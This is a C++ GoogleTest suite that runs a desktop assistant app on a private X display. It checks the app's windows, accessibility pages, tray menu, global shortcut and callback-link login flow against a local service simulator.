// The real program on a private X display with a window manager, a session bus and a keyring
// (scripts/with-desktop.sh): its windows as the X server sees them, its pages as the accessibility
// tree shows them, its tray menu as a notification area reaches it over D-Bus.

// GoogleTest and the simulator first: Xlib defines macros (None, Bool, Status) that their headers
// would trip over.
#include <gtest/gtest.h>

#include "support/simulator/service_simulator.hpp"

#include "support/session/notification_server.hpp"
#include "support/session/session_support.hpp"
#include "support/session/xdnd_source.hpp"

#include <arpa/inet.h>
#include <atspi/atspi.h>
#include <netinet/in.h>
#include <sys/socket.h>

#include <mutex>
#include <tuple>

namespace {

using namespace std::chrono_literals;
using namespace tavra::desktop_session;
namespace vault = tavra::vault;

// --- pages as the accessibility tree shows them ---

int milliseconds(std::chrono::milliseconds span) { return static_cast<int>(span.count()); }

// Whether the session's accessibility registry answers for the desktop's applications. The library
// keeps the list of its first look at the desktop for the rest of the process, and a look the
// registry, still starting on a busy machine, does not answer in time leaves it empty for good: the
// first look waits for this.
bool accessibility_registry_answers() {
    const auto session = vault::adopt_object(g_bus_get_sync(G_BUS_TYPE_SESSION, nullptr, nullptr));
    if (!session) return false;
    const Variant address(g_dbus_connection_call_sync(
        session.get(), "org.a11y.Bus", "/org/a11y/bus", "org.a11y.Bus", "GetAddress", nullptr, G_VARIANT_TYPE("(s)"),
        G_DBUS_CALL_FLAGS_NONE, milliseconds(kPatience), nullptr, nullptr));
    if (!address) return false;
    const gchar* text = nullptr;
    g_variant_get(address.get(), "(&s)", &text);
    const auto bus = new_session_connection(text);
    if (!bus) return false;
    const Variant children(g_dbus_connection_call_sync(
        bus.get(), "org.a11y.atspi.Registry", "/org/a11y/atspi/accessible/root", "org.a11y.atspi.Accessible",
        "GetChildren", nullptr, nullptr, G_DBUS_CALL_FLAGS_NONE, milliseconds(kPatience), nullptr, nullptr));
    return children != nullptr;
}

struct Page {
    std::string uri;
    std::vector<std::string> landmarks;  // names of the document's landmarks, in order
};

std::string take_text(gchar* text) {
    const vault::GCharHandle owned(text);
    return owned ? owned.get() : "";
}

using Accessible = vault::GObjectHandle<AtspiAccessible>;

Accessible child_at(AtspiAccessible* node, int index) {
    return vault::adopt_object(atspi_accessible_get_child_at_index(node, index, nullptr));
}

void collect_landmarks(AtspiAccessible* node, std::vector<std::string>& names, int depth) {
    if (depth > 4) return;
    const int count = atspi_accessible_get_child_count(node, nullptr);
    for (int i = 0; i < count; ++i) {
        const Accessible child = child_at(node, i);
        if (!child) continue;
        if (atspi_accessible_get_role(child.get(), nullptr) == ATSPI_ROLE_LANDMARK) {
            names.push_back(take_text(atspi_accessible_get_name(child.get(), nullptr)));
        }
        collect_landmarks(child.get(), names, depth + 1);
    }
}

std::optional<Page> find_document(AtspiAccessible* node, int depth) {
    if (atspi_accessible_get_role(node, nullptr) == ATSPI_ROLE_DOCUMENT_WEB) {
        Page page;
        if (const auto document = vault::adopt_object(atspi_accessible_get_document_iface(node))) {
            page.uri = take_text(
                atspi_document_get_document_attribute_value(document.get(), const_cast<gchar*>("URI"), nullptr));
        }
        collect_landmarks(node, page.landmarks, 0);
        return page;
    }
    if (depth > 6) return std::nullopt;
    std::optional<Page> found;
    const int count = atspi_accessible_get_child_count(node, nullptr);
    for (int i = 0; i < count && !found; ++i) {
        if (const Accessible child = child_at(node, i)) found = find_document(child.get(), depth + 1);
    }
    return found;
}

// The page of each of the program's windows, by window title.
std::map<std::string, Page> program_pages() {
    std::map<std::string, Page> pages;
    const Accessible desktop = vault::adopt_object(atspi_get_desktop(0));
    const int count = atspi_accessible_get_child_count(desktop.get(), nullptr);
    for (int i = 0; i < count; ++i) {
        const Accessible application = child_at(desktop.get(), i);
        if (!application) continue;
        atspi_accessible_clear_cache(application.get());
        if (!is_program_name(take_text(atspi_accessible_get_name(application.get(), nullptr)))) continue;
        const int frames = atspi_accessible_get_child_count(application.get(), nullptr);
        for (int j = 0; j < frames; ++j) {
            const Accessible frame = child_at(application.get(), j);
            if (!frame) continue;
            if (auto page = find_document(frame.get(), 0)) {
                pages[take_text(atspi_accessible_get_name(frame.get(), nullptr))] = std::move(*page);
            }
        }
    }
    return pages;
}

Accessible find_named(AtspiAccessible* node, AtspiRole role, std::string_view name, int depth) {
    if (atspi_accessible_get_role(node, nullptr) == role &&
        take_text(atspi_accessible_get_name(node, nullptr)) == name) {
        return vault::retain_object(node);
    }
    if (depth > 12) return nullptr;
    Accessible found;
    const int count = atspi_accessible_get_child_count(node, nullptr);
    for (int i = 0; i < count && !found; ++i) {
        if (const Accessible child = child_at(node, i)) found = find_named(child.get(), role, name, depth + 1);
    }
    return found;
}

// Hands the first button of the program's pages with that name to `use`; false when there is none
// or `use` says so.
bool with_button(std::string_view name, const std::function<bool(AtspiAccessible*)>& use) {
    const Accessible desktop = vault::adopt_object(atspi_get_desktop(0));
    const int count = atspi_accessible_get_child_count(desktop.get(), nullptr);
    for (int i = 0; i < count; ++i) {
        const Accessible application = child_at(desktop.get(), i);
        if (!application) continue;
        if (!is_program_name(take_text(atspi_accessible_get_name(application.get(), nullptr)))) continue;
        atspi_accessible_clear_cache(application.get());
        if (const Accessible button = find_named(application.get(), ATSPI_ROLE_PUSH_BUTTON, name, 0)) {
            return use(button.get());
        }
    }
    return false;
}

bool has_button(std::string_view name) {
    return with_button(name, [](AtspiAccessible*) { return true; });
}

// Presses a button of the program's pages as assistive technology does; false when there is none.
bool press_button(std::string_view name) {
    return with_button(name, [](AtspiAccessible* button) {
        const auto action = vault::adopt_object(atspi_accessible_get_action_iface(button));
        return action && atspi_action_do_action(action.get(), 0, nullptr);
    });
}

struct ScreenBox {
    int x = 0;
    int y = 0;
    int width = 0;
    int height = 0;
};

// Where a button of the program's pages lies on the screen; nothing when there is no such button.
std::optional<ScreenBox> button_box(std::string_view name) {
    std::optional<ScreenBox> box;
    with_button(name, [&](AtspiAccessible* button) {
        if (const auto component = vault::adopt_object(atspi_accessible_get_component_iface(button))) {
            const std::unique_ptr<AtspiRect, vault::GFree> rect(
                atspi_component_get_extents(component.get(), ATSPI_COORD_TYPE_SCREEN, nullptr));
            if (rect && rect->width > 0 && rect->height > 0) {
                box = ScreenBox{rect->x, rect->y, rect->width, rect->height};
            }
        }
        return box.has_value();
    });
    return box;
}

// --- the desktop as the X server keeps it ---

// The window's frame: its ancestor that is a child of the root, whose place among the root's
// children is its place in the stacking order.
::Window frame_of(Display* display, ::Window window) {
    for (;;) {
        ::Window root = 0;
        ::Window parent = 0;
        ::Window* children = nullptr;
        unsigned count = 0;
        if (!XQueryTree(display, window, &root, &parent, &children, &count)) return 0;
        if (children) XFree(children);
        if (parent == root) return window;
        window = parent;
    }
}

// Whether `upper`'s frame is stacked above `lower`'s.
bool stacked_above(Display* display, ::Window upper, ::Window lower) {
    const ::Window upper_frame = frame_of(display, upper);
    const ::Window lower_frame = frame_of(display, lower);
    ::Window root = 0;
    ::Window parent = 0;
    ::Window* children = nullptr;
    unsigned count = 0;
    if (!XQueryTree(display, DefaultRootWindow(display), &root, &parent, &children, &count)) return false;
    std::optional<unsigned> upper_at;
    std::optional<unsigned> lower_at;
    for (unsigned i = 0; i < count; ++i) {  // bottom first
        if (children[i] == upper_frame) upper_at = i;
        if (children[i] == lower_frame) lower_at = i;
    }
    if (children) XFree(children);
    return upper_at && lower_at && *upper_at > *lower_at;
}

// Whether the keyboard focus is on the window or inside it.
bool has_focus(Display* display, ::Window window) {
    ::Window focus = 0;
    int revert = 0;
    XGetInputFocus(display, &focus, &revert);
    while (focus != 0 && focus != PointerRoot) {
        if (focus == window) return true;
        ::Window root = 0;
        ::Window parent = 0;
        ::Window* children = nullptr;
        unsigned count = 0;
        if (!XQueryTree(display, focus, &root, &parent, &children, &count)) return false;
        if (children) XFree(children);
        if (focus == root) return false;
        focus = parent;
    }
    return false;
}

// Another program's window, placed over the given area and given the focus by the window manager.
class CoveringWindow {
public:
    CoveringWindow(XDisplay& display, const XWindow& covered) : display_(display.get()) {
        window_ = XCreateSimpleWindow(display_, DefaultRootWindow(display_), covered.x, covered.y,
                                      static_cast<unsigned>(covered.width), static_cast<unsigned>(covered.height), 0, 0,
                                      0x336699);
        XSizeHints hints{};
        hints.flags = USPosition | USSize;
        hints.x = covered.x;
        hints.y = covered.y;
        hints.width = covered.width;
        hints.height = covered.height;
        XSetWMNormalHints(display_, window_, &hints);
        XStoreName(display_, window_, "covering window");
        XMapWindow(display_, window_);
        XSync(display_, False);
    }
    ~CoveringWindow() {
        XDestroyWindow(display_, window_);
        XSync(display_, False);
    }
    CoveringWindow(const CoveringWindow&) = delete;
    CoveringWindow& operator=(const CoveringWindow&) = delete;

    [[nodiscard]] ::Window id() const { return window_; }

private:
    Display* display_;
    ::Window window_;
};

// Whether the program has asked the window manager to activate `window` since the last look. Such
// requests go to the root window, where `watch` listens for them.
bool activation_requested(Display* watch, ::Window window) {
    XSync(watch, False);
    const Atom active = XInternAtom(watch, "_NET_ACTIVE_WINDOW", False);
    bool requested = false;
    XEvent event{};
    while (XCheckTypedEvent(watch, ClientMessage, &event)) {
        requested = requested || (event.xclient.window == window && event.xclient.message_type == active);
    }
    return requested;
}

// The session's window manager, as openbox names its process on the root window; 0 when none does.
// Stopped, nothing the program asks of it happens.
pid_t window_manager_pid(Display* display) {
    Atom type = 0;
    int format = 0;
    unsigned long count = 0;
    unsigned long after = 0;
    unsigned char* data = nullptr;
    pid_t pid = 0;
    if (XGetWindowProperty(display, DefaultRootWindow(display), XInternAtom(display, "_OPENBOX_PID", False), 0, 1,
                           False, XA_CARDINAL, &type, &format, &count, &after, &data) == Success &&
        data) {
        if (count == 1) pid = static_cast<pid_t>(*reinterpret_cast<const long*>(data));
        XFree(data);
    }
    return pid;
}

// --- the program's bus name ---

// A call on the program's application object, as a desktop launcher makes it; false when it failed.
bool call_application(const char* method, GVariant* parameters) {
    const auto bus = vault::adopt_object(g_bus_get_sync(G_BUS_TYPE_SESSION, nullptr, nullptr));
    if (!bus) return false;
    const Variant reply(g_dbus_connection_call_sync(bus.get(), "com.quorvane.vorn.v2", "/com/quorvane/vorn/v2",
                                                    "org.freedesktop.Application", method, parameters, nullptr,
                                                    G_DBUS_CALL_FLAGS_NONE, 5000, nullptr, nullptr));
    return reply != nullptr;
}

// --- the program and its service ---

// The program as every case starts it: the developer's build, which differs from the shipped one only
// in where its connections go and in the update key it trusts. Its start-up update check, like every
// request it makes, reaches the service simulator on this machine and never the service, so a
// failure of that check is one the case itself arranged.
constexpr const char* kProgram = TAVRA_SIMULATED_PROGRAM_PATH;

// The programs started next reach this simulator.
void serve_programs_from(const tavra::simulator::ServiceSimulator& simulator) {
    ASSERT_EQ(setenv("TAVRA_SIMULATOR_PORT", std::to_string(simulator.port()).c_str(), 1), 0);
}

// --- the cases ---

constexpr const char* kMainTitle = "Tavra Bot Desktop";
constexpr const char* kAvatarTitle = "Tavra Bot — acesso local";

class DesktopSession : public testing::Test {
protected:
    void SetUp() override {
        ASSERT_NE(display_.get(), nullptr) << "no X display: run under scripts/with-desktop.sh";
        // Once per process: the accessibility library cannot start again after it has been shut down.
        // Its own limit on a call is 800 ms once a program has been known for 15 s: a page busy on
        // a loaded machine answers later than that, and every walk of its tree would come up short.
        static const bool accessibility_ready = [] {
            if (!eventually(accessibility_registry_answers) || atspi_init() < 0) return false;
            const auto limit = static_cast<gint>(std::chrono::milliseconds(kCallPatience).count());
            atspi_set_timeout(limit, limit);
            return true;
        }();
        ASSERT_TRUE(accessibility_ready);
        ASSERT_NO_FATAL_FAILURE(serve_programs_from(simulator_));
    }

    // A GLib critical is a fault in the program, whichever case ran into it.
    void TearDown() override {
        const std::string errors = program_.standard_error();
        EXPECT_EQ(errors.find("CRITICAL **"), std::string::npos) << errors;
    }

    // Starts the program and waits until both windows are shown and the tray menu is exported.
    void start_program() {
        program_.start(kProgram);
        ASSERT_TRUE(wait_until_started(display_, tray_)) << program_.standard_error();
    }

    // Starts the program and begins a login in its main page; `link` is the callback link the
    // approval then sends the browser to.
    void begin_login(std::string& link) {
        ASSERT_NO_FATAL_FAILURE(start_program());
        // The login card's button opens the vault dialog only once the page has read the statuses:
        // pressed again until the dialog is there.
        ASSERT_TRUE(eventually([&] {
            if (has_button("Continuar e conectar")) return true;
            static_cast<void>(press_button("Entrar"));
            return false;
        })) << "no vault dialog (\"Continuar e conectar\") after pressing \"Entrar\"";
        ASSERT_TRUE(eventually([&] { return press_button("Continuar e conectar"); }))
            << "no button \"Continuar e conectar\"";
        std::optional<std::string> found;
        ASSERT_TRUE(eventually([&] { return (found = simulator_.callback_link_for_latest()).has_value(); }))
            << "no login request reached the simulator";
        link = *found;
        // The approval page went to the desktop's browser (the session's recorder), and nowhere else.
        std::vector<std::string> opened;
        ASSERT_TRUE(eventually([&] { return !(opened = opened_in_browser()).empty(); }))
            << "the approval page never reached the browser";
        EXPECT_EQ(opened, std::vector<std::string>{"https://desktop.quorvane.com" + simulator_.latest_approval_path()});
    }

    bool main_viewable() {
        const auto windows = display_.program_windows();
        return windows.contains("main") && windows.at("main").viewable;
    }

    // The tray's quit ends the process with 0, whatever state its windows are in.
    void quit_through_tray() {
        ASSERT_TRUE(tray_.choose("Sair do Tavra Bot"));
        EXPECT_EQ(program_.exit_status(), 0);
    }

    // Before the program: it goes after the program has been ended.
    tavra::simulator::ServiceSimulator simulator_;
    XDisplay display_;
    Program program_;
    Tray tray_;
};

TEST_F(DesktopSession, StartsWithBothWindowsPlacedAndTheirPagesLoaded) {
    ASSERT_NO_FATAL_FAILURE(start_program());

    // The work area is the whole 1920x1080 screen: no panel reserves a part of it.
    XWindow main;
    XWindow avatar;
    ASSERT_TRUE(eventually([&] {
        const auto windows = display_.program_windows();
        main = windows.at("main");
        avatar = windows.at("avatar");
        return main.x == 1466 && avatar.y == 954;
    })) << "main at "
        << main.x << "," << main.y << "; avatar at " << avatar.x << "," << avatar.y;
    EXPECT_EQ(main.title, kMainTitle);
    EXPECT_EQ(std::tie(main.x, main.y, main.width, main.height), std::make_tuple(1466, 24, 430, 680));
    EXPECT_FALSE(main.has_state("_NET_WM_STATE_ABOVE"));
    EXPECT_FALSE(main.has_state("_NET_WM_STATE_SKIP_TASKBAR"));
    EXPECT_EQ(avatar.title, kAvatarTitle);
    EXPECT_EQ(std::tie(avatar.x, avatar.y, avatar.width, avatar.height), std::make_tuple(1806, 954, 96, 108));
    EXPECT_TRUE(avatar.has_state("_NET_WM_STATE_ABOVE"));
    EXPECT_TRUE(avatar.has_state("_NET_WM_STATE_SKIP_TASKBAR"));
    EXPECT_EQ(display_.program_windows().size(), 2U);

    // Each window shows its own view of the one embedded page.
    std::map<std::string, Page> pages;
    ASSERT_TRUE(eventually([&] {
        pages = program_pages();
        return pages.contains(kMainTitle) && !pages.at(kMainTitle).landmarks.empty() && pages.contains(kAvatarTitle) &&
               !pages.at(kAvatarTitle).landmarks.empty();
    }));
    EXPECT_EQ(pages.at(kMainTitle).uri, "tavra://localhost/index.html");
    EXPECT_EQ(pages.at(kMainTitle).landmarks.front(), "Tavra Bot Desktop");
    EXPECT_EQ(pages.at(kAvatarTitle).uri, "tavra://localhost/index.html");
    EXPECT_EQ(pages.at(kAvatarTitle).landmarks, std::vector<std::string>{"Acesso flutuante local do Tavra Bot"});

    quit_through_tray();
    EXPECT_EQ(program_.standard_error(), "");
}

TEST_F(DesktopSession, ClosingTheMainWindowHidesItAndTheProcessLivesOn) {
    ASSERT_NO_FATAL_FAILURE(start_program());
    display_.request_close(display_.program_windows().at("main").id);
    ASSERT_TRUE(eventually([&] { return !main_viewable(); }));
    std::this_thread::sleep_for(500ms);
    EXPECT_TRUE(program_.running());
    EXPECT_TRUE(display_.program_windows().contains("main"));

    ASSERT_TRUE(tray_.choose("Abrir Tavra Bot"));
    EXPECT_TRUE(eventually([&] { return main_viewable(); }));

    // The avatar's close is not refused: it goes, and the process stays with the main window.
    display_.request_close(display_.program_windows().at("avatar").id);
    EXPECT_TRUE(eventually([&] { return !display_.program_windows().contains("avatar"); }));
    std::this_thread::sleep_for(500ms);
    EXPECT_TRUE(program_.running());
    EXPECT_TRUE(main_viewable());
    quit_through_tray();
}

// The title bar's close button asks the shell, over the bridge, to hide the page's own window, an
// operation granted to the main page only.
TEST_F(DesktopSession, TheMainPagesCloseButtonHidesItsWindow) {
    ASSERT_NO_FATAL_FAILURE(start_program());
    ASSERT_TRUE(eventually([&] { return press_button("Fechar Tavra Bot"); })) << "no button \"Fechar Tavra Bot\"";
    EXPECT_TRUE(eventually([&] { return !main_viewable(); })) << "the main window still shown";
    EXPECT_TRUE(program_.running());
    quit_through_tray();
}

std::string printed(const Variant& value) {
    if (!value) return "(none)";
    return take_text(g_variant_print(value.get(), FALSE));
}

TEST_F(DesktopSession, TrayIconRegistersWithItsTooltipImageAndMenu) {
    ASSERT_NO_FATAL_FAILURE(start_program());
    EXPECT_EQ(printed(tray_.item_property("Id")), "'vorn-tray'");
    EXPECT_EQ(printed(tray_.item_property("ToolTip")), "('', [], 'Tavra Bot Desktop', '')");
    // A left click is the program's to take: the host opens the menu on a right click only.
    EXPECT_EQ(printed(tray_.item_property("ItemIsMenu")), "false");
    // One 32 x 32 picture: the default window icon, four bytes a pixel.
    const Variant pixmaps = tray_.item_property("IconPixmap");
    ASSERT_TRUE(pixmaps);
    ASSERT_EQ(g_variant_n_children(pixmaps.get()), 1U);
    gint32 width = 0;
    gint32 height = 0;
    GVariant* raw_pixels = nullptr;
    g_variant_get_child(pixmaps.get(), 0, "(ii@ay)", &width, &height, &raw_pixels);
    const Variant pixels(raw_pixels);
    EXPECT_EQ(std::tie(width, height), std::make_tuple(32, 32));
    EXPECT_EQ(g_variant_n_children(pixels.get()), 32U * 32U * 4U);

    const auto items = tray_.menu();
    ASSERT_TRUE(items);
    ASSERT_EQ(items->size(), 5U);
    EXPECT_EQ((*items)[0].label, "Abrir Tavra Bot");
    EXPECT_EQ((*items)[1].label, "Recolher Tavra Bot");
    EXPECT_EQ((*items)[2].label, "Atalho: ⌘/Ctrl + ⌥/Alt + Shift + Espaço");
    EXPECT_FALSE((*items)[2].enabled);
    EXPECT_TRUE((*items)[3].separator);
    EXPECT_EQ((*items)[4].label, "Sair do Tavra Bot");
    quit_through_tray();
}

TEST_F(DesktopSession, TrayItemsAndALeftClickReachTheMainWindow) {
    ASSERT_NO_FATAL_FAILURE(start_program());
    ASSERT_TRUE(tray_.choose("Recolher Tavra Bot"));
    EXPECT_TRUE(eventually([&] { return !main_viewable(); }));
    ASSERT_TRUE(tray_.choose("Abrir Tavra Bot"));
    EXPECT_TRUE(eventually([&] { return main_viewable(); }));
    ASSERT_TRUE(tray_.choose("Recolher Tavra Bot"));
    EXPECT_TRUE(eventually([&] { return !main_viewable(); }));
    ASSERT_TRUE(tray_.click("Activate"));
    EXPECT_TRUE(eventually([&] { return main_viewable(); }));
    ASSERT_TRUE(tray_.choose("Recolher Tavra Bot"));
    EXPECT_TRUE(eventually([&] { return !main_viewable(); }));
    // Quit while the main window is hidden still ends the process with 0.
    quit_through_tray();
}

// Where no notification area runs, the program runs on without an icon; one that starts later
// gets the item all the same, and again each time it restarts. Its watcher, as real ones do, owns
// its name before it answers at its path, and turns the first registration away.
TEST(TrayWatcher, ANotificationAreaThatStartsAfterTheProgramOrRestartsGetsItsItem) {
    XDisplay display;
    ASSERT_NE(display.get(), nullptr) << "no X display: run under scripts/with-desktop.sh";
    tavra::simulator::ServiceSimulator simulator;
    ASSERT_NO_FATAL_FAILURE(serve_programs_from(simulator));
    Tray tray(Tray::Watcher::Later);
    Program program;
    ASSERT_NO_FATAL_FAILURE(program.start(kProgram));
    // The avatar window comes after the tray in setup.
    ASSERT_TRUE(eventually([&] { return both_windows_shown(display); })) << program.standard_error();
    EXPECT_TRUE(program.running());

    for (const char* start : {"started after the program", "restarted"}) {
        SCOPED_TRACE(start);
        tray.start_watcher(WatcherExport::AfterTurningAwayARegistration);
        ASSERT_TRUE(eventually([&] { return tray.find_program() && tray.menu().has_value(); }));
        EXPECT_EQ(tray.watcher().turned_away(), 1);
        EXPECT_EQ(printed(tray.item_property("Id")), "'vorn-tray'");
    }
    ASSERT_TRUE(tray.choose("Sair do Tavra Bot"));
    EXPECT_EQ(program.exit_status(), 0);
    EXPECT_EQ(program.standard_error(), "");
}

// The avatar page asks the shell, over its bridge, to move its own window; the window manager then
// follows the pointer.
TEST_F(DesktopSession, DraggingTheAvatarMovesItsWindow) {
    ASSERT_NO_FATAL_FAILURE(start_program());
    ASSERT_TRUE(eventually([&] {
        const auto pages = program_pages();
        return pages.contains(kAvatarTitle) && !pages.at(kAvatarTitle).landmarks.empty();
    }));
    XWindow avatar;
    ASSERT_TRUE(eventually([&] {
        avatar = display_.program_windows().at("avatar");
        return avatar.y == 954;
    }));
    XWindow moved;
    const auto started = [&] {
        moved = display_.program_windows().at("avatar");
        return moved.x != avatar.x || moved.y != avatar.y;
    };
    const auto far_enough = [&] {
        moved = display_.program_windows().at("avatar");
        return moved.x < avatar.x - 90 && moved.y < avatar.y - 60;
    };
    display_.drag(avatar.x + avatar.width / 2, avatar.y + avatar.height / 2, -3, -2, started, far_enough);
    EXPECT_TRUE(far_enough()) << "avatar still at " << moved.x << "," << moved.y;
    quit_through_tray();
}

// The main window has no frame: its page's title bar is where a person takes hold of it.
class MainTitleBar : public DesktopSession {
protected:
    // Starts the program and waits until the main page shows and the window has its place.
    void start_with_main_page() {
        ASSERT_NO_FATAL_FAILURE(start_program());
        ASSERT_TRUE(eventually([&] {
            const auto pages = program_pages();
            return pages.contains(kMainTitle) && !pages.at(kMainTitle).landmarks.empty();
        }));
        ASSERT_TRUE(eventually([&] {
            main_ = display_.program_windows().at("main");
            return main_.x == 1466;
        }));
    }

    bool maximised() {
        const XWindow window = display_.program_windows().at("main");
        return window.has_state("_NET_WM_STATE_MAXIMIZED_VERT") && window.has_state("_NET_WM_STATE_MAXIMIZED_HORZ");
    }

    XWindow main_;
};

// A press on the window's name, inside the marked title bar, hands the window to the window manager.
TEST_F(MainTitleBar, DraggingItMovesTheWindow) {
    ASSERT_NO_FATAL_FAILURE(start_with_main_page());
    XWindow moved;
    const auto taken = [&] {
        moved = display_.program_windows().at("main");
        return moved.x != main_.x || moved.y != main_.y;
    };
    const auto far_enough = [&] {
        moved = display_.program_windows().at("main");
        return moved.x < main_.x - 90 && moved.y > main_.y + 60;
    };
    display_.drag(main_.x + 110, main_.y + 24, -3, 2, taken, far_enough);
    EXPECT_TRUE(far_enough()) << "main window still at " << moved.x << "," << moved.y;
    EXPECT_FALSE(maximised());
    quit_through_tray();
}

TEST_F(MainTitleBar, ItsButtonsStillActAsButtons) {
    ASSERT_NO_FATAL_FAILURE(start_with_main_page());
    std::optional<ScreenBox> collapse;
    ASSERT_TRUE(eventually([&] { return (collapse = button_box("Recolher Tavra Bot")).has_value(); }));
    display_.click(collapse->x + collapse->width / 2, collapse->y + collapse->height / 2);
    EXPECT_TRUE(eventually([&] { return !main_viewable(); }));
    quit_through_tray();
}

// Each double press lands on another spot of the bar, so that the page counts it afresh.
TEST_F(MainTitleBar, ADoublePressMaximisesAndTheNextRestores) {
    ASSERT_NO_FATAL_FAILURE(start_with_main_page());
    display_.click(main_.x + 110, main_.y + 24, 2);
    ASSERT_TRUE(eventually([&] { return maximised(); }));
    XWindow large;
    ASSERT_TRUE(eventually([&] {
        large = display_.program_windows().at("main");
        return large.width > main_.width && large.height > main_.height;
    }));
    // The page takes the new size some time after the window: until its title bar spans the wider
    // window (its collapse button at the far end), a press lands on the old layout.
    ASSERT_TRUE(eventually([&] {
        const auto collapse = button_box("Recolher Tavra Bot");
        return collapse && collapse->x > large.x + main_.width;
    })) << "the page never took the maximised size";

    display_.click(large.x + 300, large.y + 16, 2);
    EXPECT_TRUE(eventually([&] { return !maximised(); }));
    EXPECT_TRUE(eventually([&] {
        const XWindow restored = display_.program_windows().at("main");
        return restored.width == main_.width && restored.height == main_.height;
    }));
    quit_through_tray();
}

// The frameless window's border is where a person resizes it: the bottom-right corner, taken
// just inside the window, follows the pointer out, and back in only down to the smallest size.
TEST_F(MainTitleBar, DraggingTheCornerResizesTheWindowDownToItsSmallestSize) {
    ASSERT_NO_FATAL_FAILURE(start_with_main_page());
    // Away from the screen's right edge, where the window is placed, so that it has room to grow.
    XMoveWindow(display_.get(), main_.id, 600, 100);
    XFlush(display_.get());
    ASSERT_TRUE(eventually([&] {
        main_ = display_.program_windows().at("main");
        return main_.x == 600 && main_.y == 100;
    })) << "main window at "
        << main_.x << "," << main_.y;
    XWindow now;
    const auto resized = [&] {
        now = display_.program_windows().at("main");
        return now.width != main_.width || now.height != main_.height;
    };
    const auto larger = [&] {
        now = display_.program_windows().at("main");
        return now.width >= main_.width + 90 && now.height >= main_.height + 60;
    };
    display_.drag(main_.x + main_.width - 2, main_.y + main_.height - 2, 3, 2, resized, larger);
    ASSERT_TRUE(larger()) << "main window " << now.width << "x" << now.height;
    EXPECT_EQ(std::tie(now.x, now.y), std::tie(main_.x, main_.y));
    EXPECT_FALSE(maximised());

    // Inwards the window stops at 360 x 520 while the pointer travels on well past that corner.
    const XWindow grown = now;
    int steps_past = 0;
    const auto smallest_and_beyond = [&] {
        now = display_.program_windows().at("main");
        if (now.width <= 360 && now.height <= 520) ++steps_past;
        return steps_past > 20;
    };
    display_.drag(grown.x + grown.width - 2, grown.y + grown.height - 2, -8, -8, resized, smallest_and_beyond);
    EXPECT_TRUE(eventually([&] {
        now = display_.program_windows().at("main");
        return now.width == 360 && now.height == 520;
    })) << "main window "
        << now.width << "x" << now.height;
    quit_through_tray();
}

TEST_F(DesktopSession, TheGlobalShortcutTogglesTheMainWindow) {
    ASSERT_NO_FATAL_FAILURE(start_program());
    display_.press_shortcut();
    EXPECT_TRUE(eventually([&] { return !main_viewable(); }));
    display_.press_shortcut();
    EXPECT_TRUE(eventually([&] { return main_viewable(); }));
    quit_through_tray();
    EXPECT_EQ(program_.standard_error(), "");
}

TEST_F(DesktopSession, AShortcutHeldByAnotherProgramIsReportedAndTheProgramRuns) {
    display_.grab_shortcut();
    ASSERT_NO_FATAL_FAILURE(start_program());
    EXPECT_TRUE(eventually([&] { return !program_.standard_error().empty(); }));
    EXPECT_EQ(program_.standard_error(),
              "Vorn iniciou sem o atalho global (CommandOrControl+Alt+Shift+Space): a combinação já está em uso por "
              "outro programa\n");
    EXPECT_TRUE(main_viewable());
    quit_through_tray();
}

TEST_F(DesktopSession, ASecondLaunchHandsOverAndEndsWithZero) {
    ASSERT_NO_FATAL_FAILURE(start_program());
    Program second;
    ASSERT_NO_FATAL_FAILURE(second.start(kProgram));
    EXPECT_EQ(second.exit_status(), 0);
    EXPECT_EQ(second.standard_error(), "");
    EXPECT_TRUE(program_.running());
    EXPECT_EQ(display_.program_windows().size(), 2U);
    quit_through_tray();
}

// The operating system opens a callback link by starting the program with the link as its only
// argument; the running process completes the login with it, once. The approval page went to the
// session's recorder of a browser, which approves nothing, so the login waits in its slot until the
// link comes.
TEST_F(DesktopSession, ALinkFromASecondLaunchCompletesThePendingLogin) {
    std::string link;
    ASSERT_NO_FATAL_FAILURE(begin_login(link));

    // A link with a further argument is no link: that launch only ends.
    Program with_extra;
    ASSERT_NO_FATAL_FAILURE(with_extra.start(kProgram, {link, "--again"}));
    EXPECT_EQ(with_extra.exit_status(), 0);
    std::this_thread::sleep_for(500ms);
    EXPECT_TRUE(simulator_.requests(tavra::simulator::kCompletePath).empty());
    Program with_link;
    ASSERT_NO_FATAL_FAILURE(with_link.start(kProgram, {link}));
    EXPECT_EQ(with_link.exit_status(), 0);
    EXPECT_EQ(with_link.standard_error(), "");

    EXPECT_TRUE(eventually([&] { return simulator_.requests(tavra::simulator::kCompletePath).size() == 1; }));
    std::this_thread::sleep_for(500ms);
    EXPECT_EQ(simulator_.requests(tavra::simulator::kCompletePath).size(), 1U);
    EXPECT_TRUE(program_.running());
    EXPECT_EQ(display_.program_windows().size(), 2U);
    quit_through_tray();
}

// The link's completion brings the main window forward, then tells the user: the notification
// comes when the window is back from the taskbar, above the window that covered it, and has the
// keyboard. The test's notification server looks at the screen before it answers. The window
// manager stands still until the program has made its last request of it, so a notification sent
// any earlier finds the window still minimised.
TEST_F(DesktopSession, ALinkBringsTheMinimisedMainWindowForwardBeforeItsNotification) {
    std::string link;
    ASSERT_NO_FATAL_FAILURE(begin_login(link));

    const XWindow main = display_.program_windows().at("main");
    const CoveringWindow covering(display_, main);
    ASSERT_TRUE(eventually([&] { return has_focus(display_.get(), covering.id()); }));
    display_.request_minimise(main.id);
    ASSERT_TRUE(eventually([&] { return !main_viewable(); }));

    NotificationServer notifications([&](std::string_view summary) {
        XDisplay screen;
        const XWindow now = screen.program_windows().at("main");
        return std::string(summary) + (now.viewable && !now.has_state("_NET_WM_STATE_HIDDEN") ? " | shown" : "") +
               (stacked_above(screen.get(), main.id, covering.id()) ? " | on top" : "") +
               (has_focus(screen.get(), main.id) ? " | focused" : "");
    });
    ASSERT_TRUE(eventually([&] { return notifications.serving(); }));
    XDisplay watch;
    XSelectInput(watch.get(), DefaultRootWindow(watch.get()), SubstructureNotifyMask);
    // The selection must reach the server before the link starts anything, or the activation
    // request may pass unseen.
    XSync(watch.get(), False);
    StoppedProcess window_manager(window_manager_pid(display_.get()));
    ASSERT_TRUE(window_manager.stopped());

    Program with_link;
    ASSERT_NO_FATAL_FAILURE(with_link.start(kProgram, {link}));
    EXPECT_EQ(with_link.exit_status(), 0);
    ASSERT_TRUE(
        eventually([&] { return activation_requested(watch.get(), main.id) || !notifications.seen().empty(); }));
    window_manager.resume();
    ASSERT_TRUE(eventually([&] { return !notifications.seen().empty(); }));
    EXPECT_EQ(notifications.seen().front(), "Tavra Bot conectado | shown | on top | focused");
    quit_through_tray();
